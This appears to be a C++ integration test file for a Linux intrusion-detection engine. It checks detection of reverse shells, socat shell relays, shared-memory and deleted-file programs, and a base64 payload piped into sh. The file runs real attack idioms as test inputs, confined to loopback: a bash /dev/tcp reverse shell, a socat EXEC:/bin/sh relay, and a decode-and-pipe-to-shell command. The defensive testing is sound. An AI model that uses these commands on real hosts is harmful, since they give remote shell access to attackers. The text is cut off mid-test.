// SPDX-License-Identifier: MIT
// The built engine against what an attacker would really do, kept safe:
// loopback peers only, a temporary data folder, the engine told to watch
// only this test's own descendants, and every process the test starts
// killed at the end.

#include "Alert.h"
#include "Conn.h"
#include "GuardConfig.h"
#include "GuardStats.h"
#include "LoopbackHttpServer.h"
#include "QtTestMain.h"
#include "QuarantineItem.h"

#include <QCoreApplication>
#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QThread>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <arpa/inet.h>
#include <csignal>
#include <fcntl.h>
#include <grp.h>
#include <linux/fs.h>
#include <sys/ioctl.h>
#include <netinet/in.h>
#include <spawn.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <sys/file.h>
#include <cstdio>
#include <unistd.h>

#include <functional>
#include <memory>

using namespace tarnwick;

namespace {

// Deadlines, not durations: a wait ends as soon as its condition holds, so
// these are sized for a loaded two-core machine (builds and other engines
// running beside the test, or the sanitizers' slowdown) and cost nothing
// when the machine is idle.
constexpr int kWaitMs = 60000;

// A TCP listener on 127.0.0.1 that never accepts: the kernel completes
// connections into its backlog, which is all an attack needs.
class Listener {
public:
    explicit Listener(quint16 port = 0)
    {
        // SOCK_CLOEXEC keeps the listening descriptor out of every program the test starts, so
        // only the test itself holds the listening end.
        m_fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        // SO_REUSEADDR lets a fixed port such as 4444 be bound again while connections from an
        // earlier test on it linger in TIME_WAIT.
        int one = 1;
        ::setsockopt(m_fd, SOL_SOCKET, SO_REUSEADDR, &one, sizeof one);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        a.sin_port = htons(port);
        if (::bind(m_fd, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || ::listen(m_fd, 16) != 0) {
            ::close(m_fd);
            m_fd = -1;
            return;
        }
        // With port 0 the chosen port is only known after binding. For example, asking for 0 may
        // yield 41523, which getsockname reads back and port() then returns for the shells to
        // dial.
        socklen_t len = sizeof a;
        ::getsockname(m_fd, reinterpret_cast<sockaddr*>(&a), &len);
        m_port = ntohs(a.sin_port);
    }
    // Closes only a descriptor that was opened; a failed constructor already closed its own and
    // left -1.
    ~Listener()
    {
        if (m_fd >= 0)
            ::close(m_fd);
    }
    bool ok() const { return m_fd >= 0; }
    quint16 port() const { return m_port; }

private:
    int m_fd = -1;
    quint16 m_port = 0;
};

// Splits the detail on newlines and compares whole lines. "PID: 12" therefore does not match a
// detail whose line is "PID: 123", as a substring check would.
bool hasLine(const Alert& a, const QString& line)
{
    return a.detail.split(QLatin1Char('\n')).contains(line);
}

// Returns the one-letter state field of /proc/<pid>/stat, or '?' when the process is gone or the
// text is malformed. The command name in parentheses may itself hold spaces or ')', so the last
// ')' is used, and the state is two bytes past it. For "42 (a) b) S 1" the last ')' is followed by
// a space and then 'S'.
char procState(qint64 pid)
{
    QFile f(QStringLiteral("/proc/%1/stat").arg(pid));
    if (!f.open(QIODevice::ReadOnly))
        return '?';
    const QByteArray s = f.readAll();
    const qsizetype close = s.lastIndexOf(')');
    // The check close + 2 < size keeps a stat text cut short right after the name from being
    // indexed past its end.
    return close > 0 && close + 2 < s.size() ? s[close + 2] : '?';
}

// Each test gets a fresh temporary data folder and at most one engine in m_engine. It also keeps
// lists of spawned processes, files to remove and detached engine pids. TearDown ends or removes
// all of these, and helpers may add to the lists at any point of a test.
class EngineScenario : public ::testing::Test {
protected:
    // Every path that the engine and the test share lives in m_data, so nothing can run if it
    // could not be made.
    void SetUp() override { ASSERT_TRUE(m_data.isValid()); }

    // Test processes are killed first, then files removed, then detached engines killed, and the
    // engine stopped last. Each spawned process leads its own process group (see spawn), so the
    // negative pid also reaches its children. The second kill covers a process whose own group
    // change did not take effect.
    void TearDown() override
    {
        for (QProcess* p : m_spawned) {
            if (p->state() != QProcess::NotRunning) {
                ::kill(-pid_t(p->processId()), SIGKILL); // its whole group
                ::kill(pid_t(p->processId()), SIGKILL);
                // A bounded wait reaps the killed process before qDeleteAll destroys its QProcess.
                p->waitForFinished(3000);
            }
        }
        qDeleteAll(m_spawned);
        for (const QString& f : m_removeAfter)
            QFile::remove(f);
        // Detached engines are children of no QProcess here, so their pid, read from the lock
        // file, is the only handle on them.
        for (pid_t pid : m_detached)
            ::kill(pid, SIGKILL);
        // SIGTERM comes first so the engine can log its stop and release its lock. It is killed
        // only if it has not exited within 5 s.
        if (m_engine) {
            if (m_engine->state() != QProcess::NotRunning) {
                m_engine->terminate();
                if (!m_engine->waitForFinished(5000))
                    m_engine->kill();
                m_engine->waitForFinished(3000);
            }
        }
    }

    QString dataDir() const { return m_data.path(); }
    // The log is a JSON Lines file in the data folder. readAlerts parses it, and every wait in
    // these tests polls it.
    QString logFile() const { return m_data.filePath(QStringLiteral("Tarnwick.log.jsonl")); }
    // TARNWICK_ENGINE_BIN must be defined by the build as the path of the engine binary under
    // test.
    QString engineBin() const { return QStringLiteral(TARNWICK_ENGINE_BIN); }

    // Writes the configuration file the engine reads from its data folder; the --config-ms 100
    // flag passed in startEngine asks it to look for changes every 100 ms. A failed ASSERT here
    // only leaves this helper, as gtest does for fatal failures in subroutines.
    void writeConfig(const GuardConfig& c)
    {
        ASSERT_TRUE(tarnwick::writeConfig(m_data.filePath(QStringLiteral("Tarnwick.config.json")), c));
    }

    // Starts the engine and waits for its start line; the line's detail
    // says which process source it uses.
    Alert startEngine(QStringList extra = {}, const QProcessEnvironment& env = QProcessEnvironment::systemEnvironment())
    {
        // Any engine held before is replaced. Tests that must start the engine differently (as
        // another user) fill m_engine themselves instead of calling this.
        m_engine = std::make_unique<QProcess>();
        m_engine->setProcessEnvironment(env);
        // The engine's stderr shows in the test's own output, while its stdout is discarded.
        m_engine->setProcessChannelMode(QProcess::ForwardedErrorChannel);
        m_engine->setStandardOutputFile(QProcess::nullDevice());
        // --only-descendants-of with the test's pid limits the engine to processes this test
        // starts. --report-local-peers lets loopback connections count. The short sweep, net,
        // stats and config periods keep each wait brief.
        QStringList args{QStringLiteral("run"),         QStringLiteral("--data-dir"),
                         dataDir(),                     QStringLiteral("--only-descendants-of"),
                         QString::number(::getpid()),   QStringLiteral("--report-local-peers"),
                         QStringLiteral("--sweep-ms"),  QStringLiteral("200"),
                         QStringLiteral("--net-ms"),    QStringLiteral("200"),
                         QStringLiteral("--stats-ms"),  QStringLiteral("200"),
                         QStringLiteral("--config-ms"), QStringLiteral("100")};
        m_engine->start(engineBin(), args + extra);
        // EXPECT rather than ASSERT, because this function returns a value. A failed start then
        // falls through to waitFor, which times out and prints the log.
        EXPECT_TRUE(m_engine->waitForStarted(kWaitMs)) << m_engine->errorString().toStdString();
        // The start line is returned so callers can check which process source its detail names.
        return waitFor([](const Alert& a) { return a.title == QStringLiteral("Engine started"); }, kWaitMs,
                       QStringLiteral("\"Engine started\""));
    }

    // Polls the log until a finding matches; an empty alert on timeout
    // (and a test failure that names `what` and shows the log).
    Alert waitFor(const std::function<bool(const Alert&)>& match, int ms = kWaitMs,
                  const QString& what = QStringLiteral("a matching finding"))
    {
        // Re-reads the whole log every 20 ms or so and returns the first match in log order, so
        // the earliest matching finding wins. On timeout it adds one failure naming `what`, plus
        // one failure per logged alert to show what the engine did write.
        QElapsedTimer t;
        t.start();
        while (t.elapsed() < ms) {
            for (const Alert& a : readAlerts(logFile())) {
                if (match(a))
                    return a;
            }
            // Processing events lets QProcess objects notice and reap finished children during the
            // wait. Tests that later check state() or exitStatus() rely on this.
            QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
            QThread::msleep(20);
        }
        ADD_FAILURE() << "waited " << ms / 1000 << " s for " << what.toStdString() << " in " << logFile().toStdString()
                      << (QFile::exists(logFile()) ? "; the log holds:" : ", which does not exist");
        for (const Alert& a : readAlerts(logFile()))
            ADD_FAILURE() << a.title.toStdString() << " | " << a.detail.toStdString();
        // A default-constructed Alert on timeout, so the caller's checks fail instead of reading
        // garbage.
        return {};
    }

    // Matches title and pid together, so a finding with the same title about another process, such
    // as one from an earlier loop round, is not taken.
    Alert waitForTitle(const QString& title, qint64 pid)
    {
        return waitFor([&](const Alert& a) { return a.title == title && a.pid == pid; }, kWaitMs,
                       QStringLiteral("\"%1\" about pid %2").arg(title).arg(pid));
    }

    // Same 20 ms cadence as waitFor. The condition is checked once more after the deadline, so one
    // that turns true at the very end still counts.
    bool waitUntil(const std::function<bool()>& cond, int ms = kWaitMs)
    {
        QElapsedTimer t;
        t.start();
        while (t.elapsed() < ms) {
            if (cond())
                return true;
            QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
            QThread::msleep(20);
        }
        return cond();
    }

    // A process of the test in a process group of its own, killed with its
    // children at the end.
    QProcess* spawn(const QString& program, const QStringList& args,
                    const QProcessEnvironment& env = QProcessEnvironment::systemEnvironment(), bool sessionLeader = false)
    {
        // The QProcess is owned by m_spawned and deleted in TearDown; callers must not delete it.
        auto* p = new QProcess;
        m_spawned << p;
        p->setProcessEnvironment(env);
        // setsid makes the child a session leader and a group leader, while setpgid only gives it
        // a new group. Either way its pid equals its group id, which TearDown signals. The
        // session-leader form serves the fake login shell case.
        if (sessionLeader)
            p->setChildProcessModifier([] { ::setsid(); });
        else
            p->setChildProcessModifier([] { ::setpgid(0, 0); });
        p->start(program, args);
        EXPECT_TRUE(p->waitForStarted(kWaitMs)) << program.toStdString();
        return p;
    }

    // A copy of a system program at `path`, executable, removed at the end.
    void copyProgram(const QString& from, const QString& path)
    {
        // Any earlier file at path is removed first, because QFile::copy does not overwrite.
        QFile::remove(path);
        ASSERT_TRUE(QFile::copy(from, path)) << path.toStdString();
        // Adds the owner's execute bit to whatever permissions the copy received.
        ASSERT_TRUE(QFile::setPermissions(path, QFile::permissions(path) | QFile::ExeOwner));
        m_removeAfter << path;
    }

    // The engine's data folder; everything in it goes away with the fixture.
    QTemporaryDir m_data;
    // Programs run from here are not in a temporary folder (the build tree).
    QTemporaryDir m_bins{QCoreApplication::applicationDirPath() + QStringLiteral("/scenario-XXXXXX")};
    // Null until startEngine or a test fills it; TearDown checks before stopping it.
    std::unique_ptr<QProcess> m_engine;
    QList<QProcess*> m_spawned;
    QStringList m_removeAfter;
    QList<pid_t> m_detached; // engines that went to the background, ended at the end
};

// Parameterised over the process source name passed to --proc-source.
class ProcSourceScenario : public EngineScenario, public ::testing::WithParamInterface<const char*> {};

TEST_P(ProcSourceScenario, ReverseShellIsCriticalAndItsConnectionFlagged)
{
    const QString source = QLatin1String(GetParam());
    const Alert started = startEngine({QStringLiteral("--proc-source"), source, QStringLiteral("--proc-poll-ms"), QStringLiteral("100")});
    // The start line must name the source: "(BPF)" for auto, "netlink" or "polling" otherwise.
    // Auto counts only if it chose BPF.
    const QString expected = source == QLatin1String("auto")      ? QStringLiteral("(BPF)")
                           : source == QLatin1String("netlink") ? QStringLiteral("netlink")
                                                                : QStringLiteral("polling");
    // The poll source is never skipped, since polling is expected to work without privileges. A
    // missing "polling" there fails on the next line, while netlink or BPF may be unavailable and
    // skip.
    if (source != QLatin1String("poll") && !started.detail.contains(expected))
        GTEST_SKIP() << "the kernel's events are not available here (needs BTF and administrator rights)";
    EXPECT_TRUE(started.detail.contains(expected)) << started.detail.toStdString();

    Listener listener;
    ASSERT_TRUE(listener.ok());
    // bash -c execs an interactive bash whose stdin, stdout and stderr all use a TCP connection to
    // the listener. exec keeps the pid QProcess knows, so findings about the interactive shell
    // carry that pid.
    QProcess* shell = spawn(QStringLiteral("/bin/bash"),
                            {QStringLiteral("-c"), QStringLiteral("exec bash -i >& /dev/tcp/127.0.0.1/%1 0>&1").arg(listener.port())});
    const qint64 pid = shell->processId();

    const Alert a = waitForTitle(QStringLiteral("Reverse shell"), pid);
    EXPECT_EQ(a.source, Source::process);
    EXPECT_EQ(a.severity, Severity::critical);
    EXPECT_TRUE(hasLine(a, QStringLiteral("Process: bash"))) << a.detail.toStdString();
    EXPECT_TRUE(hasLine(a, QStringLiteral("PID: %1").arg(pid)));
    EXPECT_TRUE(hasLine(a, QStringLiteral("Remote: 127.0.0.1:%1").arg(listener.port())));
    EXPECT_TRUE(hasLine(a, QStringLiteral("MITRE ATT&CK: T1059.004 Unix Shell \u00B7 CVSS 9.8 Critical")));
    // Auto-response is off, so the shell should still be blocked reading its socket ('S') or
    // running ('R'). A stopped or dead shell would show another letter or '?'.
    const char state = procState(pid);
    EXPECT_TRUE(state == 'S' || state == 'R') << "auto-response is off by default: the shell runs on, state " << state;

    // The network sentinel reports the same pid separately from the process sentinel's finding.
    const Alert net = waitFor([&](const Alert& x) { return x.source == Source::network && x.pid == pid; });
    EXPECT_EQ(net.severity, Severity::critical);
    EXPECT_TRUE(net.title.startsWith(QStringLiteral("Reverse shell connection")));
    // The connection list file is rewritten on the network tick, so it is polled until the shell's
    // entry appears with the expected flag, peer and image name.
    EXPECT_TRUE(waitUntil([&] {
        for (const Conn& c : readConns(m_data.filePath(QStringLiteral("Tarnwick.conns.json"))))
            if (c.pid == pid && c.flag == QLatin1String("shell") && c.remotePort == listener.port()
                && c.remoteAddr == QLatin1String("127.0.0.1") && c.image == QLatin1String("bash"))
                return true;
        return false;
    })) << "the connection is listed with the flag shell";
}

// Test names become Sources/ProcSourceScenario.<test>/auto, /netlink and /poll.
INSTANTIATE_TEST_SUITE_P(Sources, ProcSourceScenario, ::testing::Values("auto", "netlink", "poll"),
                         [](const auto& info) { return std::string(info.param); });

TEST_F(EngineScenario, KernelRecordsLostWhileTheEngineStallsAreReported)
{
    // Needs the BPF source, since only it has a kernel buffer that can overflow while the engine
    // is stopped.
    const Alert started = startEngine();
    if (!started.detail.contains(QStringLiteral("(BPF)")))
        GTEST_SKIP() << "the kernel's events are not available here (needs BTF and administrator rights)";
    const pid_t engine = pid_t(m_engine->processId());

    // While the engine cannot read (its intake thread stops with it),
    // program starts fill the ring buffer (a few KiB each, 2 MiB in all)
    // and the rest find no room.
    ASSERT_EQ(::kill(engine, SIGSTOP), 0);
    char truePath[] = "/bin/true";
    char* argv[] = {truePath, nullptr};
    int ran = 0;
    for (int i = 0; i < 5000; ++i) {
        pid_t pid = -1;
        // Each /bin/true is reaped right away with waitpid, so 5000 starts never pile up as
        // zombies. A failed spawn is simply not counted.
        if (::posix_spawn(&pid, truePath, nullptr, nullptr, argv, environ) == 0) {
            ::waitpid(pid, nullptr, 0);
            ++ran;
        }
    }
    // The engine is resumed before the count is checked. A failed assertion on the count then does
    // not leave a stopped engine for TearDown's SIGTERM, which a stopped process would not act on.
    ASSERT_EQ(::kill(engine, SIGCONT), 0);
    ASSERT_EQ(ran, 5000);

    const Alert a = waitFor([](const Alert& x) { return x.title == QStringLiteral("Kernel events lost"); }, kWaitMs,
                            QStringLiteral("\"Kernel events lost\""));
    EXPECT_EQ(a.source, Source::system);
    EXPECT_EQ(a.severity, Severity::medium);
    // The detail begins with the count of lost records. For example, "1834 records ..." yields
    // 1834 from the text before the first space. With no space, left(-1) gives the whole detail,
    // which then fails to parse.
    const qsizetype space = a.detail.indexOf(QLatin1Char(' '));
    bool number = false;
    const qint64 lost = a.detail.left(space).toLongLong(&number);
    EXPECT_TRUE(number && lost > 0) << a.detail.toStdString();

    // Said once for the spell, not at every look: the next ticks pass
    // without another one (the stats file is rewritten meanwhile).
    const auto statsTime = [&] { return QFileInfo(m_data.filePath(QStringLiteral("Tarnwick.stats.json"))).lastModified(); };
    // The stats file's time is taken after the finding. A rewrite at least 500 ms later proves
    // that stats ticks, 200 ms apart, went by after the report, and any repeated report would have
    // been logged by then.
    const QDateTime before = statsTime();
    ASSERT_TRUE(waitUntil([&] { return statsTime() > before.addMSecs(500); }))
        << "the stats file was not rewritten within " << kWaitMs / 1000 << " s";
    int said = 0;
    for (const Alert& x : readAlerts(logFile()))
        said += x.title == QStringLiteral("Kernel events lost") ? 1 : 0;
    EXPECT_EQ(said, 1);
}

// The file systems' event queue holds 16,384 events: more changes than
// that while the engine cannot read are dropped by the kernel, and that
// must not pass for a quiet folder.
TEST_F(EngineScenario, FileEventsLostWhileTheEngineStallsAreReported)
{
    QTemporaryDir docs;
    ASSERT_TRUE(docs.isValid());
    GuardConfig c;
    // Only this test's own temporary folder is watched, so the 20,000 creations below land in one
    // watched place.
    c.watchDirs = {docs.path()};
    writeConfig(c);
    startEngine();
    const Alert ready = waitFor([](const Alert& a) { return a.title == QStringLiteral("Sentinels ready"); });
    // The ready line's detail names the file sentinel's mechanism, and only fanotify has the
    // kernel queue this test overflows.
    if (!ready.detail.contains(QStringLiteral("Files sentinel: fanotify")))
        GTEST_SKIP() << "the file systems' events are not available here (needs administrator rights)";
    const pid_t engine = pid_t(m_engine->processId());

    ASSERT_EQ(::kill(engine, SIGSTOP), 0);
    // encodeName gives the folder's bytes as the file system holds them, for the raw open calls.
    const QByteArray dir = QFile::encodeName(docs.path());
    int made = 0;
    // 20,000 creations exceed the 16,384-event queue while the engine is stopped.
    for (int i = 0; i < 20000; ++i) {
        const QByteArray name = dir + "/f" + QByteArray::number(i);
        const int fd = ::open(name.constData(), O_WRONLY | O_CREAT | O_CLOEXEC, 0600);
        if (fd >= 0) {
            ::close(fd);
            ++made;
        }
    }
    // Resumed before the count is checked, for the same reason as in the kernel records test.
    ASSERT_EQ(::kill(engine, SIGCONT), 0);
    ASSERT_EQ(made, 20000);

    const Alert a = waitFor([](const Alert& x) { return x.title == QStringLiteral("File events lost"); }, kWaitMs,
                            QStringLiteral("\"File events lost\""));
    EXPECT_EQ(a.source, Source::system);
    EXPECT_EQ(a.severity, Severity::medium);
}

// Emptying the log (the panel's "Clear logs" truncates it in place) leaves
// a medium finding that says so.
TEST_F(EngineScenario, EmptyingTheLogIsAFinding)
{
    startEngine();
    // The ready line guarantees the log holds at least two findings before it is truncated.
    waitFor([](const Alert& a) { return a.title == QStringLiteral("Sentinels ready"); });
    ASSERT_GT(QFileInfo(logFile()).size(), 0);
    ASSERT_TRUE(clearLogs(logFile()));
    const Alert a = waitFor([](const Alert& x) { return x.title == QStringLiteral("Alert log emptied"); });
    EXPECT_EQ(a.severity, Severity::medium);
    // The finding's detail states what the log holds now; after an in-place truncate that is 0.
    EXPECT_TRUE(a.detail.contains(QStringLiteral("and now holds 0"))) << a.detail.toStdString();
}

TEST_F(EngineScenario, SocatRunningAShellIsFound)
{
    const QString socat = QStandardPaths::findExecutable(QStringLiteral("socat"));
    if (socat.isEmpty())
        GTEST_SKIP() << "socat is not installed";
    startEngine();
    Listener listener;
    ASSERT_TRUE(listener.ok());
    // socat connects to the listener and runs /bin/sh with its input and output on that
    // connection.
    QProcess* relay = spawn(socat, {QStringLiteral("TCP:127.0.0.1:%1").arg(listener.port()), QStringLiteral("EXEC:/bin/sh")});
    const Alert a = waitForTitle(QStringLiteral("Network relay executing a program"), relay->processId());
    EXPECT_EQ(a.severity, Severity::high);
    // QProcess passes the program path found on PATH as argv[0], so the logged command line starts
    // with that full path.
    EXPECT_TRUE(hasLine(a, QStringLiteral("Cmdline: %1 TCP:127.0.0.1:%2 EXEC:/bin/sh").arg(socat).arg(listener.port())));
    // The shell's pid is not known to the test, so this finding is matched by title alone, and its
    // Parent line ties it to the relay.
    const Alert child = waitFor([](const Alert& x) { return x.title == QStringLiteral("Shell spawned by a network relay"); });
    EXPECT_EQ(child.severity, Severity::critical);
    EXPECT_TRUE(child.detail.contains(QStringLiteral("Parent: socat (%1)").arg(relay->processId())));
}

TEST_F(EngineScenario, ProgramInSharedMemoryIsKilledAndQuarantined)
{
    GuardConfig c;
    // A minimum of High with kill on critical and quarantine on makes the critical shared-memory
    // finding both kill the process and move its program away.
    c.autoResponseEnabled = true;
    c.autoResponseMinSeverity = QStringLiteral("High");
    c.autoKillOnCritical = true;
    c.autoQuarantine = true;
    writeConfig(c);
    startEngine();

    // The test's pid makes the path unique, so parallel runs of this test do not share a file.
    const QString path = QStringLiteral("/dev/shm/tarnwick-scenario-%1").arg(::getpid());
    copyProgram(QStringLiteral("/bin/sleep"), path);
    struct stat st{};
    ASSERT_EQ(::stat(QFile::encodeName(path).constData(), &st), 0);
    // Masking with 07777 keeps the permission, setuid, setgid and sticky bits and drops the file
    // type, matching what the quarantine record is compared against.
    const int mode = int(st.st_mode & 07777);
    QProcess* p = spawn(path, {QStringLiteral("30")});
    const qint64 pid = p->processId();

    const Alert a = waitForTitle(QStringLiteral("Program run from shared memory"), pid);
    EXPECT_EQ(a.severity, Severity::critical);
    EXPECT_TRUE(hasLine(a, QStringLiteral("Path: %1").arg(path)));
    EXPECT_TRUE(hasLine(a, QStringLiteral("Action: Killed process %1 (%2)").arg(pid).arg(QFileInfo(path).fileName()))) << a.detail.toStdString();
    // Already reaped while the test waited in the event loop, or soon.
    EXPECT_TRUE(p->state() == QProcess::NotRunning || p->waitForFinished(kWaitMs));
    // CrashExit is how QProcess reports a child ended by a signal; the engine's kill is the only
    // signal this child gets before TearDown.
    EXPECT_EQ(p->exitStatus(), QProcess::CrashExit);
    EXPECT_FALSE(QFile::exists(path)) << "the program was moved away";

    const QList<QuarantineItem> items = readQuarantine(m_data.filePath(QStringLiteral("quarantine")));
    // The data folder is fresh, so this program is the only quarantined item.
    ASSERT_EQ(items.size(), 1);
    const QuarantineItem& item = items[0];
    EXPECT_TRUE(item.hasSafeId());
    EXPECT_EQ(item.originalPath, path);
    EXPECT_EQ(item.reason, QStringLiteral("Program run from shared memory"));
    // The Action line names the item by the same id as its files in the quarantine folder.
    EXPECT_TRUE(hasLine(a, QStringLiteral("Action: Quarantined %1 as %2").arg(path, item.id)));

    // The shared-memory program was a byte copy of /bin/sleep, so the quarantined .bin must equal
    // /bin/sleep's bytes.
    QFile original(QStringLiteral("/bin/sleep"));
    ASSERT_TRUE(original.open(QIODevice::ReadOnly));
    const QByteArray bytes = original.readAll();
    QFile bin(m_data.filePath(QStringLiteral("quarantine/%1.bin").arg(item.id)));
    ASSERT_TRUE(bin.open(QIODevice::ReadOnly));
    EXPECT_EQ(bin.readAll(), bytes);
    EXPECT_EQ(item.size, bytes.size());
    QFile rec(m_data.filePath(QStringLiteral("quarantine/%1.json").arg(item.id)));
    ASSERT_TRUE(rec.open(QIODevice::ReadOnly));
    const auto record = nlohmann::json::parse(rec.readAll().toStdString());
    EXPECT_EQ(record.at("sha256").get<std::string>(), QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex().toStdString());
    // The program's mode is kept, and a restore gives it back: it runs.
    EXPECT_EQ(record.at("mode").get<int>(), mode);
    // The restore puts the file back at originalPath, so stat and the run below use the first path
    // again.
    ASSERT_TRUE(bool(restoreQuarantine(m_data.filePath(QStringLiteral("quarantine")), item)));
    ASSERT_EQ(::stat(QFile::encodeName(path).constData(), &st), 0);
    EXPECT_EQ(int(st.st_mode & 07777), mode);
    QProcess again;
    // sleep 0 exits at once with 0, proving the restored file is an intact, executable program.
    again.start(path, {QStringLiteral("0")});
    ASSERT_TRUE(again.waitForFinished(kWaitMs));
    EXPECT_EQ(again.exitCode(), 0) << "the restored program runs";

    EXPECT_TRUE(waitUntil([&] {
        const GuardStats s = readStats(m_data.filePath(QStringLiteral("Tarnwick.stats.json")));
        // Each kill and each quarantine counts as one action, so exactly 2 are expected, and the
        // peak risk must reach at least 70.
        return s.actions == 2 && s.peakRisk >= 70;
    })) << "the kill and the quarantine count as actions";
}

// A folder the user made inside a writable place is that place, whatever
// its name's bytes: the program run from it is found.
TEST_F(EngineScenario, ProgramsInSubfoldersOfWritablePlacesAreFoundWhateverTheirBytes)
{
    startEngine();
    // The tag carries the test's pid, so folders from parallel runs do not clash.
    const QByteArray tag = "tarnwick-sub-" + QByteArray::number(::getpid());
    const QString shm = QStringLiteral("Program run from shared memory");
    const QString writable = QStringLiteral("Program run from a world-writable folder");
    struct Case {
        QByteArray top;     // made by the test (0755) for a user, removed at the end
        QByteArray folders; // made below it (0700), one level per '/'
        const char* place;  // the writable place named in the finding
        QStringList titles; // any of them (/tmp may be a memory file system)
    } cases[] = {
        {"/dev/shm/" + tag, "/a/b", "/dev/shm", {shm}},
        {"/tmp/" + tag, "/x/y", "/tmp", {writable, shm}},
        {"/dev/shm/" + tag + "-\xff", "/c\xfe", "/dev/shm", {shm}},
    };
    // The program's bytes are read once and written into every case's folder.
    QByteArray program;
    {
        QFile sleep(QStringLiteral("/bin/sleep"));
        ASSERT_TRUE(sleep.open(QIODevice::ReadOnly));
        program = sleep.readAll();
    }
    // Started with posix_spawn instead of QProcess, so the child is not in m_spawned; the loop
    // kills and reaps it itself. posix_spawn takes char* const[] and leaves argv unchanged, which
    // is why the const_casts are needed.
    auto run = [](const QByteArray& path, const char* arg) {
        char* argv[] = {const_cast<char*>(path.constData()), const_cast<char*>(arg), nullptr};
        pid_t pid = -1;
        return ::posix_spawn(&pid, path.constData(), nullptr, nullptr, argv, environ) == 0 ? pid : pid_t(-1);
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.top.toStdString() + c.folders.toStdString());
        // A leftover top folder from an earlier run makes mkdir fail, and the case stops here.
        ASSERT_EQ(::mkdir(c.top.constData(), 0755), 0);
        // The user's own folder: root's folders below /tmp keep others out.
        ASSERT_EQ(::chown(c.top.constData(), 65534, 65534), 0);
        QByteArray dir = c.top;
        // Splitting "/a/b" on '/' gives "", "a" and "b". The empty piece is skipped, so top/a and
        // then top/a/b are made.
        for (const QByteArray& level : c.folders.split('/')) {
            if (level.isEmpty())
                continue;
            dir += '/' + level;
            ASSERT_EQ(::mkdir(dir.constData(), 0700), 0);
        }
        const QByteArray path = dir + "/prog";
        // O_EXCL refuses an existing file, so each case runs a program it wrote itself. 0755 makes
        // the file executable.
        const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0755);
        ASSERT_GE(fd, 0);
        ASSERT_EQ(::write(fd, program.constData(), size_t(program.size())), program.size());
        ::close(fd);
        const pid_t pid = run(path, "30");
        ASSERT_GT(pid, 0);
        // Matched by pid with any of the case's titles, because the finding about /tmp depends on
        // what file system /tmp is.
        const Alert a = waitFor([&](const Alert& x) { return x.pid == pid && c.titles.contains(x.title); });
        ::kill(pid, SIGKILL);
        ::waitpid(pid, nullptr, 0);
        // The finding must name the writable place itself, with its 1777 mode, rather than the
        // 0700 subfolder the program sits in.
        EXPECT_TRUE(a.detail.contains(QStringLiteral("Inside: %1 (mode 1777)").arg(QLatin1String(c.place))))
            << a.detail.toStdString();
        // Removes the whole case tree before the next case, so the next case starts with no
        // leftovers.
        char* rmArgv[] = {const_cast<char*>("/bin/rm"), const_cast<char*>("-rf"), const_cast<char*>(c.top.constData()), nullptr};
        pid_t cleaner = -1;
        if (::posix_spawn(&cleaner, "/bin/rm", nullptr, nullptr, rmArgv, environ) == 0)
            ::waitpid(cleaner, nullptr, 0);
    }
}

TEST_F(EngineScenario, DeletedRunningProgramIsSuspended)
{
    GuardConfig c;
    // Only auto-response is enabled here; with the other response settings left as they are, a
    // critical finding leads to suspending the process, not killing it.
    c.autoResponseEnabled = true; // at critical, suspend
    writeConfig(c);
    startEngine();

    // The program lives in the build tree, so the only unusual thing about it is its deleted file.
    const QString path = m_bins.filePath(QStringLiteral("implant"));
    copyProgram(QStringLiteral("/bin/sleep"), path);
    QProcess* p = spawn(path, {QStringLiteral("30")});
    const qint64 pid = p->processId();
    // spawn already waited for the start, so the file is deleted from under a running process, and
    // /proc shows its path with " (deleted)".
    ASSERT_TRUE(QFile::remove(path));

    const Alert a = waitForTitle(QStringLiteral("Program running from a deleted file"), pid);
    EXPECT_EQ(a.severity, Severity::critical);
    EXPECT_TRUE(hasLine(a, QStringLiteral("Path: %1 (deleted)").arg(path)));
    EXPECT_TRUE(hasLine(a, QStringLiteral("Action: Suspended process %1 (implant)").arg(pid))) << a.detail.toStdString();
    // A stop signal takes effect when the process next leaves the kernel.
    EXPECT_TRUE(waitUntil([&] { return procState(pid) == 'T'; })) << procState(pid);
}

TEST_F(EngineScenario, DecodedPayloadPipedIntoAShellIsFound)
{
    startEngine();
    // As typed in a script: the shell's own command line shows the pipe.
    QProcess* sh = spawn(QStringLiteral("/bin/sh"), {QStringLiteral("-c"), QStringLiteral("echo c2xlZXAgMTAK | base64 -d | sh")});
    const Alert a = waitForTitle(QStringLiteral("Decoded payload piped into a shell"), sh->processId());
    EXPECT_EQ(a.severity, Severity::high);
    EXPECT_TRUE(hasLine(a, QStringLiteral("MITRE ATT&CK: T1140 Deobfuscate/Decode Files or Information \u00B7 CVSS 7.8 High")));

    // Without any command line to read: the decoder's output is the
    // shell's input. The decoder's input stays open, so both ends are alive
    // when the engine looks (a decoder that is gone by then cannot be seen).
    auto* decoder = new QProcess;
    auto* shell = new QProcess;
    m_spawned << decoder << shell;
    // The decoder's stdout is joined to the shell's stdin; this must be set before either process
    // starts.
    decoder->setStandardOutputProcess(shell);
    decoder->start(QStringLiteral("base64"), {QStringLiteral("-d")});
    shell->start(QStringLiteral("/bin/sh"), {});
    ASSERT_TRUE(decoder->waitForStarted(kWaitMs) && shell->waitForStarted(kWaitMs));
    // The write channel is never closed, so base64 keeps waiting for more input and stays alive
    // while the engine looks.
    decoder->write("c2xlZXAgMTAK\n");
    const Alert piped = waitForTitle(QStringLiteral("Decoded payload piped into a shell"), shell->processId());
    // The finding about the shell names the process feeding its input, matched here by the
    // decoder's pid.
    EXPECT_TRUE(piped.detail.contains(QStringLiteral("Feeder: base64 (%1)").arg(decoder->processId()))) << piped.detail.toStdString();
}

TEST_F(EngineScenario, LdPreloadInANewProcessIsFound)
{
    startEngine();
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    // A library from a folder anyone can write to.
